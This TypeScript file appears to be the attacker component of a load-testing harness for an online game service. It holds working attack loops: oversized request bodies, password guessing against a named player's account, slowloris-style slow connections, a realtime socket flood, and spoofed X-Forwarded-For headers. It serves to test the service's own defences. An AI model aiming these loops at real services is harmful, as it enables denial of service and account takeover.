// The hostile mix the load run can set beside its honest players: what one signed-in account and
// anyone on the network can throw at the service. Each attacker loops until told to stop and
// counts the answers it got.
import net from 'node:net';
import { io as connect, type Socket } from 'socket.io-client';

export interface AttackTarget {
  url: string;
  /** A signed-in attacker with a mining building, a member of the honest players' empire. */
  token: string;
  facilityId: string;
  /** An honest player's e-mail, whose password the attacker guesses. */
  victimEmail: string;
  /** The attacker's address as the service's trusted proxy forwards it. */
  address: string;
}

export interface AttackReport {
  /** Answers per attack and status (or outcome). */
  outcomes: Map<string, Map<string, number>>;
}

const bodyLimit = 256 * 1024;

function filled(prefix: string, item: (i: number) => string, suffix: string, limit = bodyLimit - 64): string {
  const parts: string[] = [];
  let size = prefix.length + suffix.length;
  for (let i = 0; ; i++) {
    const next = (i === 0 ? '' : ',') + item(i);
    if (size + next.length > limit) break;
    parts.push(next);
    size += next.length;
  }
  return prefix + parts.join('') + suffix;
}

export function startAttack(target: AttackTarget, running: () => boolean): { report: AttackReport; done: Promise<void> } {
  const report: AttackReport = { outcomes: new Map() };
  const count = (attack: string, outcome: string) => {
    let m = report.outcomes.get(attack);
    if (!m) report.outcomes.set(attack, (m = new Map()));
    m.set(outcome, (m.get(outcome) ?? 0) + 1);
  };
  const send = async (attack: string, method: string, path: string, body: string, token?: string) => {
    const headers: Record<string, string> = { 'Content-Type': 'application/json', 'X-Forwarded-For': target.address };
    if (token) headers.Authorization = `Bearer ${token}`;
    try {
      const res = await fetch(`${target.url}/api${path}`, { method, headers, body, signal: AbortSignal.timeout(30_000) });
      await res.arrayBuffer();
      count(attack, String(res.status));
    } catch (err) {
      count(attack, (err as Error).name);
    }
  };
  const loop = async (body: () => Promise<void>) => {
    while (running()) await body();
  };

  const emptyModules = filled('{"modules":[', () => '{}', ']}');
  const unknownKeys = filled('{', (i) => `"k${i}":${i}`, ',"email":"a@b.c","password":"long enough"}', 15 * 1024);
  const unchanged = JSON.stringify({ modules: [{ moduleType: 'foundry', x: 0, z: 0, level: 1, direction: null }] });

  const loops: Promise<void>[] = [
    // 256 KB interior saves of empty modules, two at a time.
    loop(() => send('256 KB interior of empty modules', 'PUT', `/surface/facilities/${target.facilityId}/interior`, emptyModules, target.token)),
    loop(() => send('256 KB interior of empty modules', 'PUT', `/surface/facilities/${target.facilityId}/interior`, emptyModules, target.token)),
    // Sign-in bodies of unknown keys, just under the sign-in body limit.
    loop(() => send('sign-in of unknown keys', 'POST', '/auth/login', unknownKeys)),
    // Wrong passwords for an honest player's account.
    loop(() => send('wrong passwords', 'POST', '/auth/login', JSON.stringify({ email: target.victimEmail, password: `guess ${Math.random()}` }))),
    // The same interior saved again and again.
    (async () => {
      await send('unchanged interior saves', 'PUT', `/surface/facilities/${target.facilityId}/interior`, unchanged, target.token);
      await loop(() => send('unchanged interior saves', 'PUT', `/surface/facilities/${target.facilityId}/interior`, unchanged, target.token));
    })(),
    // Twenty connections sending a body a byte a second, opened again when the service cuts them.
    ...Array.from({ length: 20 }, () =>
      loop(
        () =>
          new Promise<void>((resolve) => {
            const { port, hostname } = new URL(target.url);
            const socket = net.connect(Number(port), hostname);
            const timer = setInterval(() => {
              if (!running()) socket.destroy();
              else if (socket.writable) socket.write('a');
            }, 1000);
            socket.on('connect', () => socket.write(`POST /api/auth/login HTTP/1.1\r\nHost: x\r\nX-Forwarded-For: ${target.address}\r\nContent-Type: application/json\r\nContent-Length: 10000\r\n\r\n{`));
            socket.on('error', () => {});
            socket.on('close', () => {
              clearInterval(timer);
              count('slow senders', 'cut');
              resolve();
            });
          }),
      ),
    ),
    // Realtime: as many connections as the service lets one player hold, each sending activity
    // as fast as acknowledgements come back, alternating so none is "unchanged".
    (async () => {
      const sockets: Socket[] = [];
      await Promise.all(
        Array.from({ length: 10 }, async () => {
          const s = connect(target.url, { transports: ['websocket'], auth: { token: target.token }, reconnection: false, forceNew: true, extraHeaders: { 'X-Forwarded-For': target.address } });
          const outcome = await new Promise<string>((resolve) => {
            s.once('connect', () => resolve('connected'));
            s.once('connect_error', (err) => resolve(err.message));
          });
          count('realtime connections', outcome);
          if (outcome === 'connected') sockets.push(s);
          else s.close();
        }),
      );
      let n = 0;
      await Promise.all(
        sockets.map((s) =>
          loop(async () => {
            try {
              const ack = (await s.timeout(10_000).emitWithAck('player_activity', n++ % 2 ? { activity: 'system' } : { activity: 'surface', planetId: 'p-1-1', planetName: 'x'.repeat(1500) })) as { ok?: boolean; error?: string };
              count('activity flood', ack.ok ? 'ok' : String(ack.error));
            } catch (err) {
              count('activity flood', (err as Error).message);
              await new Promise((resolve) => setTimeout(resolve, 100));
            }
          }),
        ),
      );
      for (const s of sockets) s.close();
    })(),
  ];
  return { report, done: Promise.all(loops).then(() => undefined) };
}

// Run as its own process (the load run does so, so the attack's own work does not slow the
// honest players' generator): the target as JSON in the first argument; SIGTERM stops it, and the
// outcomes are printed as JSON on standard output.
if (process.argv[1] && /attack\.ts$/.test(process.argv[1])) {
  const target = JSON.parse(process.argv[2]) as AttackTarget;
  let running = true;
  const { report, done } = startAttack(target, () => running);
  process.on('SIGTERM', () => {
    running = false;
    const finish = () => {
      process.stdout.write(`${JSON.stringify([...report.outcomes].map(([k, v]) => [k, [...v]]))}\n`, () => process.exit(0));
    };
    void Promise.race([done, new Promise((resolve) => setTimeout(resolve, 15_000))]).then(finish);
  });
}
